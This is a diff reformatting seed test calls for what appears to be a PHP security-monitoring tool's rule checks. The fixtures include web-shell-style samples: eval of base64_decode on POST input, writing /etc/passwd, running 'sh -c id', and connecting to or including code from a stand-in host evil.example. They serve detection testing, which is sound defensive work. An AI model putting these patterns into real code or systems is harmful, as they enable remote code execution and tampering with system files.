@@ -71,12 +71,17 @@ inline void judge(const call &c, const pd_func_record *record) {
 // Calls that reach the rules of the seed databases.
 inline std::vector<call> seed_calls() {
     return {
-        {"eval", {"echo base64_decode($x);"}, "/var/www/html/index.php", "base64_decode ($_POST[1])"},
+        {"eval",
+         {"echo base64_decode($x);"},
+         "/var/www/html/index.php",
+         "base64_decode ($_POST[1])"},
         {"fopen", {"/etc/passwd", "w"}, "/var/www/html/wp-login.php", "/etc/passwd"},
         {"system", {"sh -c id", "eval (1)"}, "/var/www/html/uploads/a.php", "$x"},
         {"mail", {"a@b.c", "subject"}, "/var/www/html/wp-admin/admin.php", "x"},
         {"fsockopen", {"evil.example", "587"}, "/x/a.php(12) : eval()'d code", "<?php phpinfo();"},
-        {"include", {"http://evil.example/x.txt", "/etc/passwd"}, "/var/www/html/xmlrpc.php",
+        {"include",
+         {"http://evil.example/x.txt", "/etc/passwd"},
+         "/var/www/html/xmlrpc.php",
          "http://evil.example/x.txt"},
     };
 }
